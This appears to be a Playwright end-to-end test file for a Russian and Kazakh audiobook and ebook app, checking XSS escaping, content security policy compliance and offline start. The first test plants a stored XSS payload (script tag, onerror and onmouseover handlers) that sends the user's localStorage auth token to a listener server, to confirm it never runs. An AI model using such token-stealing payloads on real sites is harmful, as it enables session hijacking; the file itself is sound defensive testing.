import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { openDatabase } from '../server/src/db/openDatabase';
import { eventually, signInFromFirstLaunch, startStack, type Stack } from './harness';
import { openEbook } from './readerHelpers';

/** A server on another origin that records every request a page sends it. */
function startListener(): Promise<{ url: string; heard: string[]; close: () => Promise<void> }> {
  const heard: string[] = [];
  const server = http.createServer((request, response) => {
    heard.push(request.url ?? '');
    response.writeHead(204, { 'access-control-allow-origin': '*' });
    response.end();
  });
  return new Promise((resolve) =>
    server.listen(0, '127.0.0.1', () =>
      resolve({
        url: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
        heard,
        close: () => new Promise((done) => server.close(() => done())),
      }),
    ),
  );
}

/** Records the policy violations of every document of the page. */
async function recordViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(
        `${event.effectiveDirective} ${event.blockedURI} at ${event.sourceFile}:${event.lineNumber}:${event.columnNumber}`,
      ),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

const visible = (page: Page, testId: string) => page.getByTestId(testId).filter({ visible: true }).first();

describe('the site pages beside the app', () => {
  let stack: Stack;
  let listener: Awaited<ReturnType<typeof startListener>>;

  beforeAll(async () => {
    stack = await startStack();
    listener = await startListener();
  });

  afterAll(async () => {
    await listener?.close();
    await stack?.close();
  });

  it('a description with a script, a handler and markup is shown as text and runs nothing', async () => {
    const steal = `fetch("${listener.url}/?token="+localStorage.getItem("vokra.secure.token"));window.stolen=1`;
    const description = `<p>Начало</p><script>${steal}</script><img src=x onerror='${steal}'><b onmouseover='${steal}'>жирный</b>`;
    const db = openDatabase(stack.dataDir);
    db.prepare("UPDATE books SET description_ru = ? WHERE slug = 'pikovaya-dama'").run(description);
    db.close();

    const context = await stack.newContext();
    const page = await context.newPage();
    await signInFromFirstLaunch(page, stack.siteUrl, 'ru');
    expect(await page.evaluate(() => localStorage.getItem('vokra.secure.token'))).toBeTruthy();

    await page.goto(`${stack.siteUrl}/audio-book/pikovaya-dama?lang=ru`);
    await page.getByText('Начало').waitFor();
    await page.getByText('localStorage.getItem("vokra.secure.token")', { exact: false }).first().waitFor();
    await page.getByText('жирный', { exact: false }).first().hover();
    expect(await page.locator('main script, main img[src="x"], main .description b').count()).toBe(0);
    expect(await page.evaluate(() => (window as unknown as { stolen?: number }).stolen)).toBeUndefined();
    expect(listener.heard).toEqual([]);
    await context.close();
  });

  it('runs the whole app under its policy: feed, player and reader, with no violation', async () => {
    const context = await stack.newContext();
    const page = await context.newPage();
    const violations = await recordViolations(page);
    const answer = await page.goto(stack.siteUrl);
    expect(answer?.headers()['content-security-policy']).toContain("frame-ancestors 'self'");
    await signInFromFirstLaunch(page, stack.siteUrl, 'ru');

    await page.getByText('Пиковая дама').filter({ visible: true }).first().click();
    await visible(page, 'book-listen').click();
    const position = visible(page, 'player-position');
    await eventually(async () => expect(await position.textContent()).not.toBe('00:00:00'), 30_000);
    await visible(page, 'player-pause').click();
    await page.goto(stack.siteUrl);
    await page.getByTestId('recommends-feed').first().waitFor();
    await openEbook(page, 'Капитанская дочка');
    expect(await violations()).toEqual([]);
    await context.close();
  });

  it('an offline start after a public book page was opened shows the app, not that page', async () => {
    const context = await stack.newContext();
    const page = await context.newPage();
    await signInFromFirstLaunch(page, stack.siteUrl, 'kk');
    await page.evaluate(() => navigator.serviceWorker.ready);
    await eventually(async () => expect(await page.evaluate(() => !!navigator.serviceWorker.controller)).toBe(true));

    await page.goto(`${stack.siteUrl}/book/kapitanskaya-dochka?lang=kk`);
    await page.getByText('Vokra қосымшасында ашыңыз').waitFor();
    await context.setOffline(true);
    await page.goto(stack.siteUrl);
    await page.getByText('Жүктелген кітаптар').first().waitFor({ timeout: 20_000 });
    expect(await page.getByText('Vokra қосымшасында ашыңыз').count()).toBe(0);
    await context.setOffline(false);
    await context.close();
  });
});
